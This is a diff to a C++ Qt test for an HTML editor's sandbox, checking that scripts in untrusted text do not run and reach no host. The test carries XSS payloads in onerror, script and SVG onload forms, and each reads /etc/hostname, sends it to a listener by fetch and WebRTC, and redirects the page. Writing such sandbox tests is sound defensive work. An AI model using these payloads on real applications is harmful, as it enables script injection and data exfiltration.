@@ -120,8 +120,10 @@ class EditorTest : public ::testing::Test {
 };
 
 // A text from a test written elsewhere shows its pictures from the document root and reaches
-// nothing else: no local file, no host.
-TEST_F(EditorTest, ATextReachesNothingButTheDocumentRoot) {
+// nothing else: no host, by a picture's source or by a script. None of its scripts runs: not a
+// script element, not an event handler, not one inside SVG; each would mark the document and
+// call the host.
+TEST_F(EditorTest, ATextReachesNothingButTheDocumentRootAndRunsNoScriptOfItsOwn) {
   QDir().mkpath(QString::fromStdString(ImageFolderPath()));
   std::ofstream(ImageFolderPath() + "p.svg")
       << "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'/>";
@@ -135,33 +137,32 @@ TEST_F(EditorTest, ATextReachesNothingButTheDocumentRoot) {
     }
   });
   const std::string host = "http://127.0.0.1:" + std::to_string(listener.serverPort());
-  std::string text =
-      "<p>x</p><img id=\"p\" src=\"" + ImageFolder +
-      "p.svg\"><img src=\"x\" onerror=\"window.got = 'waiting';"
-      " fetch('file:///etc/hostname').then(function (r) { return r.text(); })"
-      ".then(function (t) { window.got = t; fetch('" +
-      host + "/?' + t); }, function () { window.got = 'refused'; });" +
-      " try { var c = new RTCPeerConnection({iceServers: [{urls: 'turn:" + host.substr(7) +
-      "?transport=tcp', username: 'u', credential: 'c'}]});"
-      " c.createDataChannel('d');"
-      " c.createOffer().then(function (o) { c.setLocalDescription(o); }); }"
-      " catch (e) {} location.href = '" +
-      host + "/away';\">";
+  const auto attack = [&host](const std::string& mark) {
+    return "document.documentElement.setAttribute('data-ran', '" + mark +
+           "'); fetch('file:///etc/hostname').then(function (r) { return r.text(); })"
+           ".then(function (t) { fetch('" +
+           host + "/?' + t); }); try { var c = new RTCPeerConnection({iceServers: [{urls: 'turn:" +
+           host.substr(7) +
+           "?transport=tcp', username: 'u', credential: 'c'}]}); c.createDataChannel('d');"
+           " c.createOffer().then(function (o) { c.setLocalDescription(o); }); } catch (e) {}"
+           " location.href = '" +
+           host + "/away';";
+  };
+  std::string text = "<p>x</p><img id=\"p\" src=\"" + ImageFolder + "p.svg\"><img src=\"" + host +
+                     "/remote.png\"><img src=\"x\" onerror=\"" + attack("onerror") + "\"><script>" +
+                     attack("script") + "</script><svg onload=\"" + attack("svg") + "\"><script>" +
+                     attack("svg script") + "</script></svg>";
   WhenModal<TIEHTMLEditForm>([&](TIEHTMLEditForm* form) {
-    const auto poll = [&](const QString& script, const QString& wanted) {
-      for (int i = 0; i < 500 && Script(form, script) != wanted; ++i) {
-        QEventLoop loop;
-        QTimer::singleShot(20, &loop, &QEventLoop::quit);
-        loop.exec();
-      }
-      return Script(form, script);
-    };
-    EXPECT_EQ(poll("String(window.got)", "refused"), "refused");
-    EXPECT_EQ(poll("String(document.getElementById('p').naturalWidth)", "7"), "7");
-    // Time for a connection that would be made, before the listener is asked.
-    QEventLoop idle;
-    QTimer::singleShot(1500, &idle, &QEventLoop::quit);
-    idle.exec();
+    QString loaded;
+    for (int i = 0; i < 500 && loaded != "7"; ++i) {
+      QTest::qWait(20);
+      loaded = Script(form, "String(document.getElementById('p').naturalWidth)");
+    }
+    EXPECT_EQ(loaded, "7");
+    // Time for a script or a connection that would come, before both are asked.
+    QTest::qWait(1500);
+    EXPECT_EQ(Script(form, "String(document.documentElement.getAttribute('data-ran'))"), "null");
+    EXPECT_EQ(Script(form, "String(document.querySelectorAll('script').length)"), "2");
     form->CancelButton->click();
   });
   EXPECT_FALSE(EditHTMLText(text));
